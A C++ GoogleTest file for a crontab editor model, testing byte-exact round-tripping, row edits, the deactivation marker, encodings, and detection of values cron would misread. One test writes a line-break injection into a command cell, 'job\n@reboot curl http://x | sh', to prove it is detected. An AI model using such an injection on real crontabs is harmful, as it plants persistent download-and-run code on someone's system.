/*
 * Feeds crontab text to a model held in memory, changes its rows and fields the way an editor
 * would, and compares the bytes it would write back. The path is read, then direct changes to the
 * public lists and strings or calls that add and remove rows, then write. A row is one index
 * shared by parallel lists, so adding or removing has to move them together. The rule behind most
 * cases is that an untouched line keeps its exact bytes, and only a changed row is composed anew.
 * Separate queries tell before writing whether the cells hold something a crontab line cannot
 * carry faithfully.
 */
#include "jobs/CrontabText.h"

#include <gtest/gtest.h>

#include <functional>

using veldry::manager::jobs::CrontabText;

namespace {

// Starts from a fresh model on each call, so no case sees rows left by another. Returning it by
// value lets a test keep it for editing or chain straight on, as in read(text).write().
CrontabText read(const QByteArray &text)
{
    CrontabText model;
    model.read(text);
    return model;
}

// Collects one row in column order: the active flag, five time fields, the command. value() gives
// an empty string for a missing row, so a wrong row count ends in a failed comparison and not in
// an access out of range.
QStringList entryRow(const CrontabText &m, int r)
{
    return { m.activeDictionary.value(r), m.entry1Dictionary.value(r), m.entry2Dictionary.value(r),
             m.entry3Dictionary.value(r), m.entry4Dictionary.value(r), m.entry5Dictionary.value(r),
             m.entry6Dictionary.value(r) };
}

// One line or more of each kind, mixed on purpose so that order matters: five entries, two
// variables, MAILTO, SHELL, three kept lines and a blank line. The blank line is in none of the
// counts but still has to be written back.
const QByteArray Rich = "# nightly jobs\n"
                        "MAILTO=admin\n"
                        "PATH=/usr/bin:/bin\n"
                        "0 3 * * * /usr/local/bin/backup.sh\n"
                        "#DEACTIVATED 30 2 * * 1 cd /tmp && ./run.sh > log 2>&1\n"
                        "KEY=one=two\n"
                        "@reboot /usr/local/bin/start.sh\n"
                        "0  4 * * * double  blank\n"
                        "\n"
                        "0\t5\t*\t*\t*\ttabbed\n"
                        "#DEACTIVATED 1 2 3\n"
                        "SHELL=/bin/bash\n"
                        "15 * * * * late job \n";

TEST(CrontabRead, WhatTheGridsAndFieldsShow)
{
    const CrontabText m = read(Rich);
    // Fatal on failure, because the row numbers below mean nothing if a line was taken for an
    // entry or missed.
    ASSERT_EQ(m.entryCount(), 5);
    EXPECT_EQ(entryRow(m, 0),
              (QStringList { "1", "0", "3", "*", "*", "*", "/usr/local/bin/backup.sh" }));
    EXPECT_EQ(entryRow(m, 1),
              (QStringList { "0", "30", "2", "*", "*", "1", "cd /tmp && ./run.sh > log 2>&1" }));
    // Fields are split at runs of blanks and tabs, as cron splits them; the command as it stands.
    EXPECT_EQ(entryRow(m, 2), (QStringList { "1", "0", "4", "*", "*", "*", "double  blank" }));
    EXPECT_EQ(entryRow(m, 3), (QStringList { "1", "0", "5", "*", "*", "*", "tabbed" }));
    // Only the blanks between fields are dropped. The one after "late job" belongs to the command
    // and stays in the cell.
    EXPECT_EQ(entryRow(m, 4), (QStringList { "1", "15", "*", "*", "*", "*", "late job " }));
    // A name ends at the first "=", so "KEY=one=two" gives KEY and "one=two". MAILTO and SHELL are
    // missing from these lists because they have fields of their own.
    EXPECT_EQ(m.variables1Dictionary, (QStringList { "PATH", "KEY" }));
    EXPECT_EQ(m.variables2Dictionary, (QStringList { "/usr/bin:/bin", "one=two" }));
    EXPECT_EQ(m.mailto, "admin");
    EXPECT_EQ(m.shell, "/bin/bash");
    EXPECT_EQ(m.keptLineCount(), 3); // the comment, @reboot, the marker before no job
}

// How a line alone is read: "entry" (active), "off" (deactivated), "variable", "mailto" or
// "kept" (not shown).
TEST(CrontabRead, EachLineAsCronReadsIt)
{
    const struct
    {
        QByteArray line;
        // A "mailto" case has a single cell, the value as it stands in the line with its quotes,
        // and counts as neither entry, variable nor kept line.
        const char *kind;
        QStringList cells; // entry: five fields and the command; variable: name, value
    } cases[] = {
        { "0  4 * * * /usr/bin/job", "entry", { "0", "4", "*", "*", "*", "/usr/bin/job" } },
        { "0\t5\t*\t*\t*\t/usr/bin/cmd a b c d e",
          "entry",
          { "0", "5", "*", "*", "*", "/usr/bin/cmd a b c d e" } },
        { "0 5 * * *\t/usr/bin/cmd -x y",
          "entry",
          { "0", "5", "*", "*", "*", "/usr/bin/cmd -x y" } },
        { "  0 5 * * * /bin/job", "entry", { "0", "5", "*", "*", "*", "/bin/job" } },
        { "*/15 9-17 1,15 jan-mar Mon-Fri job --x=1",
          "entry",
          { "*/15", "9-17", "1,15", "jan-mar", "Mon-Fri", "job --x=1" } },
        { "0 1 * * * job\r", "entry", { "0", "1", "*", "*", "*", "job" } },
        { "#DEACTIVATED\t0 1 * * * x y", "off", { "0", "1", "*", "*", "*", "x y" } },
        { "MAILTO=\"a@x, b@y, c@z, d@w, e@v, f@u\"",
          "mailto",
          { "\"a@x, b@y, c@z, d@w, e@v, f@u\"" } },
        { "GREETING=hello there my dear old friend",
          "variable",
          { "GREETING", "hello there my dear old friend" } },
        { "\tFOO = bar", "variable", { "FOO", "bar" } },
        { "KEY=one=two", "variable", { "KEY", "one=two" } },
        { "@reboot /usr/bin/foo a b c d", "kept", {} },
        { "@reboot /bin/x --opt=1", "kept", {} },
        { "@daily  run it now please", "kept", {} },
        { "#DEACTIVATED because the server moved to a new box", "kept", {} },
        { "#DEACTIVATED FOO=bar and more words here", "kept", {} },
        { "#DEACTIVATEDX 0 1 * * * x", "kept", {} },
        { "because the server moved to a new box", "kept", {} },
        { "0 1 * * *", "kept", {} },
        { "# 0 1 * * * a comment that looks like a job", "kept", {} },
    };
    for (const auto &c : cases) {
        // The table holds lines without a break, so one is added here and again in the comparison
        // with write() below. For "0 1 * * * job\r" this shows that the carriage return is left
        // out of the command cell yet comes back in the written line.
        const CrontabText m = read(c.line + '\n');
        const QString kind = QLatin1String(c.kind);
        const bool entry = kind == "entry" || kind == "off";
        EXPECT_EQ(m.entryCount(), entry ? 1 : 0) << c.line.constData();
        EXPECT_EQ(m.variableCount(), kind == "variable" ? 1 : 0) << c.line.constData();
        EXPECT_EQ(m.keptLineCount(), kind == "kept" ? 1 : 0) << c.line.constData();
        if (entry) {
            EXPECT_EQ(entryRow(m, 0), QStringList { kind == "entry" ? "1" : "0" } + c.cells)
                << c.line.constData();
        }
        if (kind == "variable") {
            EXPECT_EQ(
                (QStringList { m.variables1Dictionary.value(0), m.variables2Dictionary.value(0) }),
                c.cells)
                << c.line.constData();
        }
        // Checked for the other kinds too: there the field must stay empty, so a variable or job
        // cannot leak into it.
        EXPECT_EQ(m.mailto, kind == "mailto" ? c.cells.value(0) : QString()) << c.line.constData();
        EXPECT_EQ(m.write(), c.line + '\n') << c.line.constData();
    }
}

// Nothing is edited between read and write, so any tidying of blanks, line endings or bytes shows
// up as a difference. The byte e9 before a line break is not valid UTF-8, so decoding it as such
// would lose it. With two MAILTO lines and a single field, both lines must still keep their places
// and values.
TEST(CrontabWrite, UntouchedCrontabComesBackByteForByte)
{
    const struct
    {
        const char *name;
        QByteArray text;
    } cases[] = {
        { "rich", Rich },
        { "empty MAILTO turns mail off", "MAILTO=\n0 1 * * * x\n" },
        { "PATH between two jobs", "0 1 * * * first\nPATH=/opt/bin\n0 2 * * * second\n" },
        { "two MAILTO lines", "MAILTO=a\n0 1 * * * x\nMAILTO=b\n0 2 * * * y\n" },
        { "Latin-1 bytes", "# caf\xe9\n0 1 * * * echo \xe9 > /tmp/x\n" },
        { "only comments", "# a\n# b\n" },
        { "empty", "" },
        { "indented lines",
          "  0 5 * * * /bin/job\n\tFOO=bar\n  MAILTO=me@example.org\n\t#DEACTIVATED 0 2 * * * "
          "y\n" },
        { "CR LF", "MAILTO=a\r\nX=1\r\n0 1 * * * x\r\n#DEACTIVATED 0 2 * * * y\r\n" },
        { "blanks around the variables", "FOO = bar\nSHELL= /bin/sh \n" },
        { "a MAILTO longer than a line edit holds",
          "MAILTO=" + QByteArray(40000, 'a') + "\n0 1 * * * job\n" },
    };
    for (const auto &c : cases)
        EXPECT_EQ(read(c.text).write(), c.text) << c.name;
    // A last line without its line break gets one: crontab refuses a file without it.
    EXPECT_EQ(read("0 1 * * * x\nPATH=/bin").write(), "0 1 * * * x\nPATH=/bin\n");
}

// Only the row edited is written anew, its fields joined by single blanks.
TEST(CrontabWrite, EditedRowAloneIsWrittenAnew)
{
    // Changing the flag and changing a field are different edits. Unticking "0\t5\t*..." puts the
    // marker in front and keeps the tabs, while a new day of week in "0 5 * * *\t/usr/bin/cmd -x
    // y" joins the whole row with single blanks. Ticking removes the marker together with the
    // blanks around it.
    const struct
    {
        const char *name;
        QByteArray text;
        std::function<void(CrontabText &)> edit;
        QByteArray written;
    } cases[] = {
        { "a field of a double-blank line", "0  4 * * * /usr/bin/job\n# after\n",
          [](CrontabText &m) { m.entry2Dictionary[0] = "6"; },
          "0 6 * * * /usr/bin/job\n# after\n" },
        { "the day of week of a tab-separated line",
          "0 5 * * *\t/usr/bin/cmd -x y\n\t1 1 * * * other\n",
          [](CrontabText &m) { m.entry5Dictionary[0] = "1"; },
          "0 5 * * 1 /usr/bin/cmd -x y\n\t1 1 * * * other\n" },
        { "unticked: the marker only", "0\t5\t*\t*\t*\ttabbed  job\n",
          [](CrontabText &m) { m.activeDictionary[0] = CrontabText::Off; },
          "#DEACTIVATED 0\t5\t*\t*\t*\ttabbed  job\n" },
        { "ticked: the marker only", "  #DEACTIVATED  30 2 * * 1 run  it\n",
          [](CrontabText &m) { m.activeDictionary[0] = CrontabText::On; }, "30 2 * * 1 run  it\n" },
        { "a CR LF line keeps its ending", "0 1 * * * x\r\nA=1\r\n",
          [](CrontabText &m) {
              // An entry and a variable are edited at once. The carriage return belongs to the
              // line ending and not to a cell, so both rewritten lines still end in CR LF.
              m.entry1Dictionary[0] = "5";
              m.variables2Dictionary[0] = "2";
          },
          "5 1 * * * x\r\nA=2\r\n" },
        { "a variable beside an indented one", "\tFOO=bar\nX=1\n",
          [](CrontabText &m) { m.variables2Dictionary[1] = "2"; }, "\tFOO=bar\nX=2\n" },
        { "a MAILTO list edited in its place",
          "MAILTO=\"a@x, b@y, c@z, d@w, e@v, f@u\"\n0 1 * * * job\n",
          [](CrontabText &m) { m.mailto = "ops@x"; }, "MAILTO=ops@x\n0 1 * * * job\n" },
        { "typed back as it was: the line as read", "0  4 * * * job\n",
          [](CrontabText &m) {
              // The list is plain data and no setter sees these assignments, so a change can only
              // be found by comparing the cells with what was read. After "5" and then "4" they
              // are equal again, and the double blank survives.
              m.entry2Dictionary[0] = "5";
              m.entry2Dictionary[0] = "4";
          },
          "0  4 * * * job\n" },
    };
    for (const auto &c : cases) {
        CrontabText m = read(c.text);
        c.edit(m);
        EXPECT_EQ(m.write(), c.written) << c.name;
    }
}

TEST(CrontabWrite, LineBreakInACellOrFieldIsFound)
{
    CrontabText m = read("0 1 * * * job\r\nX=1\r\n");
    EXPECT_FALSE(m.holdsLineBreak()); // the CR of the line ending is no part of a cell
    // Written as it is, this cell would end the job's line early and turn the rest into a second
    // job of its own.
    m.entry6Dictionary[0] = "job\n@reboot curl http://x | sh";
    EXPECT_TRUE(m.holdsLineBreak());
    // The cell is put right first. Otherwise its break would keep the answer true and the MAILTO
    // check below would prove nothing. The field is cleared for the same reason before the
    // variable name is tried.
    m.entry6Dictionary[0] = "job";
    m.mailto = "ops\r";
    EXPECT_TRUE(m.holdsLineBreak());
    m.mailto.clear();
    m.variables1Dictionary[0] = "X\nY";
    EXPECT_TRUE(m.holdsLineBreak());
}

// A row whose written line cron would split otherwise than the cells show is found before it is
// written: "0 5" in the minute cell would make 5 the hour and "*" the start of the command.
TEST(CrontabWrite, RowsCronWouldReadOtherwiseAreFound)
{
    // Each case puts one value into the row "1 2 * * * other". With an empty hour the line becomes
    // "1 * * * other", so "other" is taken for the day of week and no command is left. "#0" at the
    // start makes the line a comment and "A=1" makes it an assignment. Blanks around a time field
    // only widen the gap between fields, so they do no harm.
    const struct
    {
        const char *what;
        int field; // 0..4 time fields, 5 command
        const char *value;
        bool misread;
    } cases[] = {
        { "a blank inside a time field", 0, "0 5", true },
        { "a tab inside a time field", 1, "4\t5", true },
        { "an empty time field", 1, "", true },
        { "a time field that is a comment", 0, "#0", true },
        { "a time field that is an assignment", 0, "A=1", true },
        { "no command", 5, "", true },
        { "blanks around a time field", 0, " 5 ", false },
        { "a list, a range and a step", 1, "1,2-4/2", false },
        { "a month by name", 3, "jan", false },
        { "a command with blanks and tabs", 5, "a  b\tc", false },
    };
    for (const auto &c : cases) {
        CrontabText m = read("0 4 * * * /usr/bin/job\n#DEACTIVATED 1 2 * * * other\n");
        ASSERT_EQ(m.firstMisreadEntry(), -1) << c.what;
        // Puts the lists in field order, so that 0 to 4 pick a time field and 5 the command.
        QStringList *maps[] = { &m.entry1Dictionary, &m.entry2Dictionary, &m.entry3Dictionary,
                                &m.entry4Dictionary, &m.entry5Dictionary, &m.entry6Dictionary };
        (*maps[c.field])[1] = QString::fromUtf8(c.value); // the inactive row: it is checked too
        // Row 0 stays valid, so the answer must be the index of the changed row, 1, and -1 where
        // nothing is misread.
        EXPECT_EQ(m.firstMisreadEntry(), c.misread ? 1 : -1) << c.what;
    }
    CrontabText m = read("FOO=bar\n");
    EXPECT_EQ(m.firstMisreadVariable(), -1);
    for (const char *name : { "", "MY VAR", "A=B", "A\tB" }) {
        // Each name replaces the one before in the same cell. "A=B" with the value "bar" would be
        // written "A=B=bar" and read back as A with the value "B=bar".
        m.variables1Dictionary[0] = QString::fromUtf8(name);
        EXPECT_EQ(m.firstMisreadVariable(), 0) << name;
    }
}

TEST(CrontabWrite, ActiveFlagAddsOrRemovesTheMarkerInPlace)
{
    CrontabText m = read(Rich);
    m.activeDictionary[0] = CrontabText::Off;
    m.activeDictionary[1] = CrontabText::On;
    const QByteArray out = m.write();
    // The two jobs stand on neighbouring lines, so one search covers both changes and, through
    // PATH and KEY around them, shows that neither line moved.
    EXPECT_TRUE(out.contains("PATH=/usr/bin:/bin\n#DEACTIVATED 0 3 * * * /usr/local/bin/backup.sh\n"
                             "30 2 * * 1 cd /tmp && ./run.sh > log 2>&1\nKEY=one=two\n"))
        << out.constData();
}

TEST(CrontabWrite, NewRowsComeAfterTheRowsRead)
{
    CrontabText m = read("0 1 * * * first\nPATH=/opt/bin\n0 2 * * * second\n# end\n");
    m.addVariable();
    m.addEntry();
    // The new variable follows the last variable line, so it governs only the jobs below it, while
    // the new entry goes to the very end, after the closing comment.
    EXPECT_EQ(m.write(),
              "0 1 * * * first\nPATH=/opt/bin\n<new>=<value>\n0 2 * * * second\n"
              "# end\n* * * * * <command>\n");

    // Without a variable line, new variables go before the first entry, MAILTO and SHELL typed
    // into empty fields at the top.
    CrontabText n = read("# jobs\n0 1 * * * first\n");
    n.addVariable();
    n.mailto = "ops";
    n.shell = "/bin/bash";
    EXPECT_EQ(n.write(), "MAILTO=ops\nSHELL=/bin/bash\n# jobs\n<new>=<value>\n0 1 * * * first\n");
}

TEST(CrontabWrite, EmptyCrontabGetsTheDocumentedOrder)
{
    // Rows and fields are added in an order unlike the expected one, which shows that the layout
    // does not depend on the order of the edits.
    CrontabText m = read("");
    m.addEntry();
    m.addVariable();
    m.shell = "/bin/sh";
    m.mailto = "me";
    EXPECT_EQ(m.write(), "MAILTO=me\nSHELL=/bin/sh\n<new>=<value>\n* * * * * <command>\n");
}

TEST(CrontabWrite, FieldsEditedClearedOrReadEmpty)
{
    CrontabText m = read("MAILTO=a\n0 1 * * * x\nMAILTO=b\n0 2 * * * y\nSHELL=/bin/sh\n");
    EXPECT_EQ(m.mailto, "b");
    m.mailto = "c"; // the last MAILTO is the field; the earlier one still governs job x
    m.shell.clear(); // cleared: left out
    EXPECT_EQ(m.write(), "MAILTO=a\n0 1 * * * x\nMAILTO=c\n0 2 * * * y\n");

    // An empty MAILTO line that was read is kept, unlike the SHELL cleared above: it turns mail
    // off, which is not the same as having no such line. The empty field alone cannot tell these
    // apart, so the model has to remember the line.
    CrontabText off = read("MAILTO=\n0 1 * * * x\n");
    EXPECT_EQ(off.write(), "MAILTO=\n0 1 * * * x\n");
    off.mailto = "root";
    EXPECT_EQ(off.write(), "MAILTO=root\n0 1 * * * x\n");
}

TEST(CrontabRows, DeletingRenumbersAndLeavesOnlyTheRest)
{
    CrontabText m = read("0 1 * * * a\n0 2 * * * b\n0 3 * * * c\nX=1\nY=2\n");
    // Rows after the removed one move up, so "c" becomes row 1. Two different lists are checked
    // because a list left behind would pair one job's time with another's command.
    m.removeEntry(1);
    EXPECT_EQ(m.entry6Dictionary, (QStringList { "a", "c" }));
    EXPECT_EQ(m.entry2Dictionary, (QStringList { "1", "3" }));
    m.removeVariable(0);
    m.removeEntry(5); // out of range: nothing
    EXPECT_EQ(m.write(), "0 1 * * * a\n0 3 * * * c\nY=2\n");

    // Removing the last entry must leave the MAILTO and variable lines alone and no remnant of the
    // job.
    CrontabText only = read("MAILTO=a\nPATH=/x\n0 1 * * * job\n");
    only.removeEntry(0);
    EXPECT_EQ(only.entryCount(), 0);
    EXPECT_EQ(only.write(), "MAILTO=a\nPATH=/x\n");
}

TEST(CrontabRows, NewRowValues)
{
    // A model that has read nothing can take new rows at once. The texts in angle brackets are
    // literal cell contents, and a new entry starts active.
    CrontabText m;
    m.addEntry();
    m.addVariable();
    EXPECT_EQ(entryRow(m, 0), (QStringList { "1", "*", "*", "*", "*", "*", "<command>" }));
    EXPECT_EQ(m.variables1Dictionary, QStringList { "<new>" });
    EXPECT_EQ(m.variables2Dictionary, QStringList { "<value>" });
}

TEST(CrontabWrite, Latin1CrontabTakesOnlyWhatLatin1Holds)
{
    CrontabText m = read("# caf\xe9\n0 1 * * * x\n");
    // Both accented letters exist in Latin-1, so each is written as one byte, e9 and e0, matching
    // the encoding of the comment line. The euro sign below has no Latin-1 byte, which
    // fitsEncoding reports without write being called.
    m.entry6Dictionary[0] = QStringLiteral("echo d\u00e9j\u00e0");
    EXPECT_TRUE(m.fitsEncoding());
    EXPECT_EQ(m.write(), "# caf\xe9\n0 1 * * * echo d\xe9j\xe0\n");
    m.entry6Dictionary[0] = QStringLiteral("echo 10 \u20ac");
    EXPECT_FALSE(m.fitsEncoding());
    EXPECT_TRUE(read("0 1 * * * x\n").fitsEncoding());
}

// Debian's "crontab -l" prints a carriage return as the two characters "\r", and a backslash and
// an "r" as themselves: a crontab read with them cannot be written back knowing its bytes.
TEST(CrontabWrite, EscapedCarriageReturnsCannotBeWrittenBack)
{
    // In this literal "\\r" is a backslash and an "r", not a carriage return. It stands in the
    // variable and in the first job, so both have to be changed or removed before the answer turns
    // false.
    const QByteArray printed = "X=1\\r\n0 1 * * * printf 'a\\rb'\n0 2 * * * plain\n";
    CrontabText m = read(printed);
    EXPECT_TRUE(m.writesUnreadableBytes()) << "saved untouched";
    m.variables2Dictionary[0] = QStringLiteral("2");
    EXPECT_TRUE(m.writesUnreadableBytes()) << "the other line still holds it";
    m.removeEntry(0);
    EXPECT_FALSE(m.writesUnreadableBytes()) << "every line that held it is gone or rewritten";
    EXPECT_EQ(m.write(), "X=2\n0 2 * * * plain\n");

    // Typed into a crontab that held none, the text is the user's own and is written as typed.
    CrontabText typed = read("0 2 * * * plain\n");
    typed.entry6Dictionary[0] = QStringLiteral("printf 'a\\rb'");
    EXPECT_FALSE(typed.writesUnreadableBytes());
    // A backslash before another letter, or one parted from the "r" by a blank, is not the
    // doubtful pair and must not block saving.
    EXPECT_FALSE(read("0 1 * * * printf 'a\\nb' \\\\ r\n").writesUnreadableBytes());
}

TEST(CrontabRead, ReadingReplacesTheWholeModel)
{
    CrontabText m = read(Rich);
    // Adds a row that came from no line, so the second read must drop unsaved additions as well as
    // the lines of the first text.
    m.addEntry();
    m.read("MAILTO=x\n");
    EXPECT_EQ(m.entryCount(), 0);
    EXPECT_EQ(m.variableCount(), 0);
    EXPECT_EQ(m.shell, "");
    EXPECT_EQ(m.write(), "MAILTO=x\n");
}

} // namespace
